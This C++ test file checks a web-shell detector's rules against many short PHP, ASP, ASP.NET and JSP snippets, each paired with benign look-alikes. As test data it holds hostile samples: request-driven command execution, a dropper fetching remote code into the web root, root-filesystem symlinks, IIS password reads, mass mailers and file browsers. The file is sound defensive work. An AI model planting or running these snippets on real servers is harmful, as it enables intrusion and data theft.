// The remote-admin rules on small pages written here: database clients, query boxes, mass mailers
// and scripts of other languages under a PHP name (and, with them, the pages that listen where the
// visitor says), beside the installers, contact forms and application code that look like them and
// must stay clean.
#include "ShellDetector.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

using namespace policy;

namespace {

struct Case {
    const char* page;
    const char* rule;   // "" for a page that must stay clean
};

std::string RuleOf(const std::string& page, size_t block, const char* type = "php") {
    ShellDetector detector;
    detector.Reset(LanguageOfType(type), type);
    for (size_t at = 0; at < page.size(); at += block)
        detector.Feed(page.data() + at, std::min(block, page.size() - at));
    const std::optional<DetectorFinding> f = detector.Finish();
    return f ? f->rule : std::string();
}

void ExpectCases(const std::vector<Case>& cases, const char* type = "php") {
    for (const Case& c : cases) {
        EXPECT_EQ(RuleOf(c.page, std::string(c.page).size() + 1, type), c.rule) << c.page;
        EXPECT_EQ(RuleOf(c.page, 1, type), c.rule) << "byte by byte: " << c.page;
    }
}

TEST(RemoteAdmin, DatabaseClientsAndQueryBoxes) {
    ExpectCases({
        // A dump tool: the visitor names server and account, every table is read out.
        {"<?php $h = $_REQUEST['host']; $l = mysql_connect($h, $_REQUEST['u'], $_REQUEST['p']);\n"
         "$q = mysql_query('show tables'); while ($t = mysql_fetch_array($q)) echo $t[0];",
         "php.visitor-database"},
        {"<?php $db = new mysqli($_COOKIE['c']['host'], $_COOKIE['c']['user'], $_COOKIE['c']['pass']);", "php.visitor-database"},
        {"<?php $c = pg_connect('host=' . $_POST['h'] . ' user=postgres');", "php.visitor-database"},
        // A query box, also in an application's file and also under register_globals.
        {"<?php include 'config.php'; $sql = stripslashes($_POST['sql']); $r = mysql_query($sql);\n"
         "while ($row = mysql_fetch_row($r)) print_r($row);", "php.visitor-sql"},
        {"<?php $l = mysqli_connect('localhost', 'root', ''); mysqli_query($l, $_GET['q']);", "php.visitor-sql"},
        {"<?php pg_query($_POST['q']);", "php.visitor-sql"},
        {"<?php function run_sql($type, $q) { if ($type == 'mysql') return mysql_query($q); }\n"
         "$r = run_sql('mysql', $_POST['query']);", "php.visitor-sql"},
        {"<?php function by_id($id) { return mysql_query('SELECT * FROM t WHERE id=' . $id); } by_id($_GET['id']);", ""},
        {"<?php function q($s) { return mysql_query($s); } function run($sql) { return q($sql); } run($_POST['sql']);",
         "php.visitor-sql"},
        // A statement the page builds, the visitor's names inside it after its own verb.
        {"<?php function q($s) { return mysql_query($s); }\n"
         "function apply($verb, $names) { foreach ($names as $n) q(\"$verb \" . quote($n)); }\n"
         "function drop_views($v) { return apply('DROP VIEW', $v); } drop_views($_POST['views']);", ""},
        {"<?php if ($query) { $r = mysql_query($query); }", "php.visitor-sql"},
        // Installers save the connection they are given, as values or as a page of settings.
        {"<?php $db = mysqli_connect($_POST['host'], $_POST['user'], $_POST['pass']);\n"
         "file_put_contents('config.php', \"<?php\\n\\$host = '\" . $_POST['host'] . \"';\");", ""},
        {"<?php $l = mysql_connect($_POST['dbhost'], $_POST['dbuser'], $_POST['dbpw']);\n"
         "$f = fopen('inc/conn.php', 'w'); fwrite($f, '<?php return 1;');", ""},
        // An application's own files: its connection and its queries with request values inside.
        {"<?php include 'setup.php'; $l = mysqli_connect($_POST['host'], $_POST['user'], $_POST['pass']);", ""},
        {"<?php $r = mysql_query(\"SELECT * FROM news WHERE id = \" . intval($_GET['id']));", ""},
        {"<?php $r = mysql_query(\"SELECT * FROM users WHERE name = '\" . $_POST['name'] . \"'\");", ""},
        {"<?php $r = mysql_query(build_query($_GET['filter']));", ""},
        {"<?php require 'db.php'; if ($sql) mysql_query($sql);", ""},
        // A piece of an application: the connection and the query are both its includer's.
        {"<?php $r = mysqli_query($conn, $sql); while ($row = mysqli_fetch_assoc($r)) echo $row['name'];", ""},
        {"<?php $l = mysqli_connect('localhost', 'root', ''); mysqli_query($l, $q);", "php.visitor-sql"},
        {"<?php $conn = mysqli_connect(DB_HOST, DB_USER, DB_PASS);\n"
         "$sql = \"SELECT * FROM t WHERE id = \" . (int) $_GET['id']; mysqli_query($conn, $sql);", ""},
    });
}

TEST(RemoteAdmin, MassMailers) {
    ExpectCases({
        {"<?php $list = explode(\"\\n\", $_POST['emails']);\n"
         "for ($i = 0; $i < count($list); $i++) mail($list[$i], $_POST['subject'], $_POST['html'], $headers);",
         "php.visitor-mail"},
        {"<?php foreach (explode(',', $_POST['to']) as $to) { mail($to, 'Hi', $_POST['body']); }", "php.visitor-mail"},
        // Contact forms write to a fixed address; share forms write their own text; a mailer in an application.
        {"<?php mail('info@example.com', $_POST['subject'], $_POST['message'], 'From: ' . $email);", ""},
        {"<?php mail($_POST['friend'], 'A page for you', 'Have a look at ' . $url);", ""},
        {"<?php require 'lib/mail.php'; mail($_POST['to'], $_POST['subject'], $_POST['body']);", ""},
    });
}

TEST(RemoteAdmin, FolderBrowsers) {
    ExpectCases({
        {"<?php $d = $_GET['dir']; $h = opendir($d); while ($f = readdir($h)) echo $f;", "php.visitor-folder-list"},
        {"<?php foreach (scandir($_POST['path'] . '/') as $f) echo $f;", "php.visitor-folder-list"},
        // Through the page's own functions, whatever order they come in.
        {"<?php function walk($dir) { $h = opendir($dir); while ($f = readdir($h)) { echo $f; walk($dir . '/' . $f); } }\n"
         "if (isset($_GET['dir'])) walk($_GET['dir']);", "php.visitor-folder-list"},
        {"<?php show($_REQUEST['d']);\nfunction show($p) { inner($p); }\nfunction inner($q) { print_r(glob($q . '/*')); }",
         "php.visitor-folder-list"},
        {"<?php if (isset($_REQUEST['d'])) { chdir($_REQUEST['d'] . '/'); } print_r(scandir(getcwd()));",
         "php.visitor-folder-list"},
        // register_globals: a folder variable nothing in the page sets.
        {"<?php $h = opendir($dir); while ($f = readdir($h)) echo $f;", "php.visitor-folder-list"},
        // A path sent encoded is still the visitor's; a check of a piece of it checks nothing of the rest.
        {"<?php $p = base64_decode($_GET['path']); $c = substr($p, 2); if (is_file($c)) echo 1; print_r(scandir($p));",
         "php.visitor-folder-list"},
        {"<?php readfile(str_rot13($_GET['f']));", "php.visitor-file-read"},
        // A command found later in the page names the page, not the listing before it.
        {"<?php function run($c) { system($c); } function ls($d) { print_r(scandir($d)); }\n"
         "ls($_GET['d']); run($_GET['c']);", "php.request-to-exec"},
        {"<?php ls($_GET['d']); run($_GET['c']);\n"
         "function run($c) { system($c); } function ls($d) { print_r(scandir($d)); }", "php.request-to-exec"},
        // Applications list their own folders; a name the visitor picks is checked or put inside them.
        {"<?php foreach (scandir($this->root . '/' . $_GET['dir']) as $f) echo $f;", ""},
        {"<?php $d = $_GET['d']; if (!in_array($d, $allowed)) exit; print_r(scandir($d));", ""},
        {"<?php $d = realpath($_GET['d']); if (strpos($d, ROOT) !== 0) exit; print_r(scandir($d));", ""},
        {"<?php function walk($dir) { return scandir(UPLOADS . $dir); } walk($_GET['sub']);", ""},
        {"<?php $d = base64_decode($_GET['d']); if (!is_file($d . '/index.php')) exit; print_r(scandir('media/' . $d));", ""},
        {"<?php $d = base64_decode($_GET['d']); if (!in_array($d, $allowed)) exit; print_r(scandir($d));", ""},
        {"<?php include 'conf.php'; $h = opendir($dir);", ""},
        {"<?php function lang($dir) { return glob($dir . '/*.po'); } lang(__DIR__ . '/lang');", ""},
    });
}

TEST(RemoteAdmin, FileReaders) {
    ExpectCases({
        {"<?php $f = $_POST['fname']; $h = fopen($f, 'r'); echo fread($h, filesize($f));", "php.visitor-file-read"},
        {"<?php header('Content-Type: application/octet-stream'); readfile($_GET['file']);", "php.visitor-file-read"},
        {"<?php echo htmlspecialchars(file_get_contents(trim($_REQUEST['f'])));", "php.visitor-file-read"},
        // Copied out through a stream wrapper, the way pages got round safe_mode.
        {"<?php $f = $_POST['file']; $t = tempnam('/tmp', 'x'); copy('compress.zlib://' . $f, $t); readfile($t);",
         "php.visitor-file-read"},
        {"<?php echo file_get_contents('php://filter/read=convert.base64-encode/resource=' . $_GET['f']);",
         "php.visitor-file-read"},
        // A name inside the application's folder, a checked name, an uploaded file's copy, a write.
        {"<?php readfile('downloads/' . $_GET['file']);", ""},
        {"<?php $f = $_GET['f']; if (!in_array($f, $files)) die(); readfile($f);", ""},
        {"<?php $csv = file_get_contents($_FILES['import']['tmp_name']);", ""},
        {"<?php $u = $_FILES['u']; $data = file($u['tmp_name']);", ""},
        {"<?php copy($_FILES['u']['tmp_name'], 'uploads/' . $id . '.jpg');", ""},
        {"<?php $xml = file_get_contents('compress.zlib://' . $this->cache . $_GET['id']);", ""},
        {"<?php $h = fopen($_GET['log'], 'a+'); fwrite($h, date('c'));", ""},
        // Called with no path at all: PHP's error, and nothing to judge (this read past the argument list).
        {"<?php $a = file_get_contents(); readfile(); $s = new SplFileObject(); copy();", ""},
    });
}

TEST(RemoteAdmin, RegisterGlobalsFileManagers) {
    ExpectCases({
        {"<?php if ($userfile) { copy($userfile, \"./$userfile_name\") or die('no'); }", "php.register-globals-file"},
        {"<?php if ($f) move_uploaded_file($f, 'files/' . $f_name);", "php.register-globals-file"},
        {"<?php if ($del > '') { rmdir($del); }", "php.register-globals-file"},
        // A view's variables come from its controller: copied under another name, or the file includes others.
        {"<?php copy($source, $target);", ""},
        // Only the first variable nothing sets is remembered: here $dest, so the name is not seen (a gap).
        {"<?php copy($tmp, $dest . '/' . $tmp_name);", ""},
        {"<?php include 'lib.php'; copy($userfile, './' . $userfile_name);", ""},
        {"<?php $d = 'cache/old'; rmdir($d);", ""},
        {"<?php $userfile = tempnam('/tmp', 'u'); $userfile_name = 'x.txt'; copy($userfile, $userfile_name);", ""},
    });
}

// A file read, opened or deleted by a variable nothing sets names the page only when its own form
// posts a field of that name: a view fed by its controller writes no such form.
TEST(RemoteAdmin, RegisterGlobalsFilesTheOwnFormNames) {
    ExpectCases({
        {"<?php echo '<form method=post><input name=\"file\"><textarea name=text></textarea></form>';\n"
         "if ($fp = fopen($file, 'w')) { fwrite($fp, $text); }",
         "php.register-globals-file"},
        {"<?php if ($action == 'del') unlink($target);\necho \"<input type='text' name='target'>\";",
         "php.register-globals-file"},
        {"<?php echo \"<form><input name=dir></form>\"; readfile(\"$dir/index.txt\");", "php.register-globals-file"},
        // No form of that name; a field of another name; a name only ending in it; the variable set.
        {"<?php $fp = fopen($file, 'r');", ""},
        {"<?php echo '<input name=\"path\">'; $fp = fopen($file, 'r');", ""},
        {"<?php echo '<input name=\"myfile\">'; unlink($file);", ""},
        {"<?php echo '<input name=file>'; $file = 'log.txt'; readfile($file);", ""},
        // A file that includes another gets its variables from it.
        {"<?php require 'config.php'; echo '<input name=file>'; readfile($file);", ""},
    });
}

TEST(RemoteAdmin, ListenersWhereTheVisitorSays) {
    ExpectCases({
        {"<?php $ip = $_GET['listen_ip']; $s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP);\n"
         "socket_bind($s, $ip, 80); socket_listen($s);", "php.request-listener"},
        {"<?php $srv = stream_socket_server('tcp://0.0.0.0:' . $_POST['port']);", "php.request-listener"},
        // A client to a configured server; a listener on a fixed address (a command-line server).
        {"<?php $s = socket_create(AF_INET, SOCK_STREAM, SOL_TCP); socket_connect($s, $host, 25);", ""},
        {"<?php $srv = stream_socket_server('tcp://127.0.0.1:8080'); $c = stream_socket_accept($srv);", ""},
    });
}

TEST(RemoteAdmin, ScriptsOfOtherLanguagesUnderAPhpName) {
    ExpectCases({
        {"#!/usr/bin/perl\r\nuse CGI;\nprint \"Content-type: text/html\\n\\n\";\n", "php.foreign-script"},
        {"#!/usr/bin/env python\nimport cgi, os\nprint(os.popen(cgi.FieldStorage()['c'].value).read())\n",
         "php.foreign-script"},
        {"#!/bin/sh\necho Content-type: text/plain\n", "php.foreign-script"},
        // Command-line PHP scripts and pages that open PHP code stay PHP.
        {"#!/usr/bin/env php\n<?php echo 'hi';\n", ""},
        {"#!/usr/bin/perl\n<?php echo 'a page after all'; ?>\n", ""},
        {"<html><body>#!/usr/bin/perl</body></html>", ""},
        {"", ""},
    });
}

TEST(RemoteAdmin, LinksToTheRootOfTheFileSystem) {
    ExpectCases({
        {"<?php mkdir('sym'); symlink('/', 'sym/root'); echo '<a href=\"sym/root/etc/\">go</a>';", "php.root-symlink"},
        {"<?php if (isset($_POST['b'])) { system('ln -s / root.txt'); }", "php.root-symlink"},
        // A command found later still names the page by its own rule.
        {"<?php symlink('/', 'r'); system($_GET['c']);", "php.request-to-exec"},
        {"<?php symlink($target, $link); symlink('/var/lib/app/current', 'public/current');", ""},
        {"<?php exec('ln -s /usr/share/app/assets ' . escapeshellarg($dir));", ""},
    });
}

TEST(RemoteAdmin, ReverseIpLookups) {
    ExpectCases({
        // The visitor's address searched with "ip:", here or by the page's own fetching function.
        {"<?php $t = $_POST['ip']; $sites = find(\"ip:$t index.php?option=com\");\n"
         "function find($q) { $ch = curl_init(); curl_setopt($ch, CURLOPT_URL, 'http://www.bing.com/search?q=' ."
         " str_replace(' ', '+', $q)); return curl_exec($ch); }", "php.visitor-ip-lookup"},
        {"<?php function find($q) { return file_get_contents('http://search.example/?q=' . str_replace(' ', '+', $q)); }\n"
         "echo find('ip:' . $_GET['host']);", "php.visitor-ip-lookup"},
        {"<?php $h = file_get_contents(\"http://www.bing.com/search?q=IP:{$_GET['a']}&first=1\");", "php.visitor-ip-lookup"},
        // A log line, a zip: scheme and a proxy of the visitor's address are not a search for a server's sites.
        {"<?php $ip = $_GET['ip']; error_log(\"client ip:$ip\"); $h = curl_init('https://api.example/geo');", ""},
        {"<?php $f = fopen('zip:' . $_GET['archive'], 'r');", ""},
        {"<?php function get($u) { $c = curl_init($u); return curl_exec($c); } echo get('https://api.example/whois?ip=' . $_GET['a']);",
         ""},
    });
}

TEST(RemoteAdmin, DroppersOfFetchedPages) {
    ExpectCases({
        {"<?php function get($u) { $c = curl_init($u); curl_setopt($c, CURLOPT_RETURNTRANSFER, 1);\n"
         "return curl_exec($c); }\n$p = $_SERVER['DOCUMENT_ROOT'] . '/x.php';\n$t = get('https://paste.example/raw/1');\n"
         "$h = fopen($p, 'w'); fwrite($h, $t); fclose($h);",
         "php.fetched-script-written"},
        {"<?php file_put_contents('cache.php', file_get_contents('http://example.com/a.txt'));",
         "php.fetched-script-written"},
        // Saved under the name the address ends with, by a function read after its call.
        {"<?php echo grab('http://example.com/t/x.php');\nfunction grab($url, $file = '') {\n"
         "  $file = empty($file) ? basename($url) : $file; $c = curl_init($url);\n"
         "  curl_setopt($c, CURLOPT_RETURNTRANSFER, 1); file_put_contents($file, curl_exec($c)); return $file; }",
         "php.fetched-script-written"},
        // An API script's answer saved under the page's own name; a script's answer only read.
        {"<?php function grab($url, $to) { $c = curl_init($url); file_put_contents($to, curl_exec($c)); }\n"
         "grab('http://example.com/api.php?x=1', 'cache/rates.json');", ""},
        {"<?php function get($u) { $c = curl_init($u); return curl_exec($c); } $r = get('https://example.com/v.php');", ""},
        // Feeds and pages fetched into data files; a settings page written from the page's own values.
        {"<?php file_put_contents('cache/feed.xml', file_get_contents('https://example.com/rss'));", ""},
        {"<?php $h = fopen($root . '/page.html', 'w'); fwrite($h, curl_exec($c));", ""},
        {"<?php $h = fopen($dir . '/x.php' . '.bak', 'w'); fwrite($h, curl_exec($c));", ""},
        {"<?php $h = fopen('config.php', 'w'); fwrite($h, $settings); $v = file_get_contents('https://example.com/v');", ""},
    });
}

TEST(RemoteAdmin, WebServerSettingsRead) {
    ExpectCases({
        {"<?php $s = new COM(\"IIS://localhost/w3svc\"); foreach ($s as $o) { $w = new COM('IIS://localhost/w3svc/' . $o->Name);\n"
         "echo $w->AnonymousUserPass; }",
         "php.server-metabase"},
        {"<?php $m = 'iis:' . '//LocalHost/W3SVC/1/Root'; $o = @new com($m);", "php.server-metabase"},
        // Office automation and WMI through COM are other objects.
        {"<?php $word = new COM('Word.Application'); $w = new COM('winmgmts://./root/cimv2');", ""},
        {"<?php $help = 'See IIS://localhost/w3svc in the manual';", ""},
    });
}

TEST(RemoteAdmin, NeighboursOnTheServerLookedUp) {
    ExpectCases({
        {"<?php $t = $_POST['ip']; echo find(\"ip:$t /wp-content/\");\nfunction find($q) {\n"
         "  $c = curl_init('http://www.bing.com/search?q=' . urlencode($q)); return curl_exec($c); }",
         "php.visitor-ip-lookup"},
        // A cache key of an address; a site search link; an address shown beside a search box.
        {"<?php $hits = $cache->get(\"ip:$addr\"); $cache->set(\"ip:$addr\", $hits + 1);", ""},
        {"<?php echo '<a href=\"https://www.google.com/search?q=site:' . $host . '\">search</a>';", ""},
        {"<?php echo \"IP: $ip\"; echo '<form action=\"https://www.bing.com/search\">';", ""},
    });
}

TEST(RemoteAdmin, PagesOfOtherServersUnderAPhpName) {
    struct Typed {
        const char* type;
        const char* page;
        const char* rule;
    };
    const std::vector<Typed> cases = {
        {"php", "<%@ Page Language=\"C#\" %>\n<script runat=\"server\">void Go() {}</script>",
         "php.foreign-server-page"},
        {"php", "\n<%@ page contentType=\"text/html\" language=\"java\" import=\"java.io.*\" %>",
         "php.foreign-server-page"},
        {"phtml", "<html><% x = Request(\"a\") : Response.Write x %></html>", "php.foreign-server-page"},
        {"PHP5", "<%=Now()%>", "php.foreign-server-page"},
        // An .inc is what ASP sites include: a whole ASP.NET page kept as header.inc is theirs.
        {"inc", "<%@ Page Language=\"C#\" %>\n<script runat=\"server\">void Go() {}</script>", ""},
        // PHP code in the page: it is PHP, whatever its markup shows; an unclosed <% is text.
        {"php", "<p>50<% off</p><?php echo $price; ?>", ""},
        {"php", "<%@ Page %>\n<?php echo 'php after all'; ?>", ""},
        {"php", "<p>save 50<%</p>", ""},
        {"php", "<html><body>plain</body></html>", ""},
        // Without a type (a caller that does not know it), the rule does not judge.
        {"", "<%@ Page Language=\"C#\" %>", ""},
    };
    for (const Typed& c : cases) {
        const std::string page = c.page;
        EXPECT_EQ(RuleOf(page, page.size() + 1, c.type), c.rule) << c.type << ": " << page;
        EXPECT_EQ(RuleOf(page, 1, c.type), c.rule) << "byte by byte, " << c.type << ": " << page;
    }
}

TEST(RemoteAdmin, AspFileBrowsers) {
    ExpectCases(
        {
            {"<% Set fso = Server.CreateObject(\"Scripting.FileSystemObject\")\n"
             "Set f = fso.GetFolder(Request(\"path\"))\nFor Each s In f.SubFolders : Response.Write s.Name : Next %>",
             "asp.visitor-folder-list"},
            // Through the page's own Sub, read after its call.
            {"<% ShowFolder(Request.QueryString(\"d\"))\n"
             "Sub ShowFolder(p)\n Set f = fso.GetFolder(p)\nEnd Sub %>",
             "asp.visitor-folder-list"},
            // The page's own path only as a default when the visitor names none.
            {"<% p = Request(\"p\")\nIf p = \"\" Then\n p = Request.ServerVariables(\"APPL_PHYSICAL_PATH\")\nEnd If\n"
             "Set f = fso.GetFolder(p) %>",
             "asp.visitor-folder-list"},
            {"<% Set f = fso.GetFolder(ParseFolder(Trim(Request(\"p\")))) %>", "asp.visitor-folder-list"},
            // Sites list their own folders, the visitor choosing at most a name inside them.
            {"<% Set f = fso.GetFolder(Server.MapPath(\"/images\")) %>", ""},
            {"<% Set f = fso.GetFolder(Server.MapPath(\"/images\") & \"\\\" & Trim(Request(\"p\"))) %>", ""},
            // A file the page's own function maps an id to is the site's, not the visitor's.
            {"<% Set t = fso.CreateTextFile(PathOf(Request(\"id\")), True) %>", ""},
            {"<% Set f = fso.GetFolder(Server.MapPath(\"uploads/\" & Request(\"sub\"))) %>", ""},
            {"<% Set f = fso.GetFolder(Request.ServerVariables(\"APPL_PHYSICAL_PATH\")) %>", ""},
        },
        "asp");
}

TEST(RemoteAdmin, AspNetFileBrowsersAndRegistry) {
    ExpectCases(
        {
            {"<script runat=\"server\">void Page_Load(object s, EventArgs e) {\n"
             "foreach (string f in Directory.GetFiles(Request.QueryString[\"dir\"])) Response.Write(f); }</script>",
             "aspx.visitor-folder-list"},
            // A scanner for writable folders started from a text box.
            {"<script runat=\"server\">void Scan(DirectoryInfo d) { foreach (DirectoryInfo s in d.GetDirectories()) Scan(s); }\n"
             "void Go_Click(object s, EventArgs e) { Scan(new DirectoryInfo(StartBox.Text)); }</script>",
             "aspx.visitor-folder-list"},
            {"<script runat=\"server\">string Download() { string file = Request.Params[\"file\"];\n"
             "Response.ContentType = \"application/octet-stream\"; Response.WriteFile(file); return \"\"; }</script>",
             "aspx.visitor-file-read"},
            {"<% Response.Write(File.ReadAllText(Request[\"f\"])); %>", "aspx.visitor-file-read"},
            // A command run by the same page names it, not the listing before it.
            {"<% Directory.GetDirectories(Request[\"d\"]); Process.Start(\"cmd.exe\", \"/c \" + Request[\"c\"]); %>",
             "aspx.request-to-process"},
            // Every root key of the registry walked, and the visitor's key path.
            {"<script runat=\"server\">void Page_Load(object s, EventArgs e) {\n"
             "RegistryKey[] roots = { Registry.ClassesRoot, Registry.CurrentUser, Registry.LocalMachine, Registry.Users };\n"
             "foreach (RegistryKey k in roots) foreach (string n in k.GetSubKeyNames()) Response.Write(n); }</script>",
             "aspx.registry-browser"},
            // The page's own folder, a file of its own folder, the application's root, its own registry key.
            {"<script runat=\"server\">void Page_Load(object s, EventArgs e) {\n"
             "string p = Path.GetDirectoryName(Request.PhysicalPath); DirectoryInfo dir = new DirectoryInfo(p);\n"
             "foreach (string d in Directory.GetDirectories(p)) Response.Write(Path.GetFileName(d)); }</script>",
             ""},
            {"<% Response.WriteFile(Server.MapPath(\"~/files/\" + Request[\"name\"])); %>", ""},
            {"<% Response.WriteFile(Request.PhysicalApplicationPath + \"robots.txt\"); %>", ""},
            {"<% string[] f = Directory.GetFiles(Server.MapPath(Request.ApplicationPath)); %>", ""},
            {"<% StreamReader r = new StreamReader(Request.InputStream); string body = r.ReadToEnd(); %>", ""},
            {"<script runat=\"server\">void Page_Load(object s, EventArgs e) {\n"
             "RegistryKey k = Registry.LocalMachine.OpenSubKey(@\"SOFTWARE\\Shop\");\n"
             "foreach (string n in k.GetValueNames()) Response.Write(n); }</script>",
             ""},
            {"<% object a = Registry.CurrentUser.GetValue(\"a\"), b = Registry.LocalMachine.GetValue(\"b\"),\n"
             "c = Registry.Users.GetValue(\"c\"), d = Registry.ClassesRoot.GetValue(\"d\"); %>",
             ""},
        },
        "aspx");
}

TEST(RemoteAdmin, JspPagesUnderAnAspName) {
    const char* jsp = "<%@ page contentType=\"text/html\" language=\"java\" import=\"java.io.*\" %>\n"
                      "<% String p = request.getParameter(\"p\"); out.println(p); %>";
    ExpectCases({{jsp, "asp.foreign-server-page"}}, "asp");
    ExpectCases({{jsp, "asp.foreign-server-page"}}, "aspx");
    // JScript and JavaScript are the server's own languages.
    ExpectCases({{"<%@ Language=\"JavaScript\" %><% Response.Write(\"a\"); %>", ""},
                 {"<%@ Language=JScript %><% Response.Write(\"a\"); %>", ""}},
                "asp");
}

} // namespace
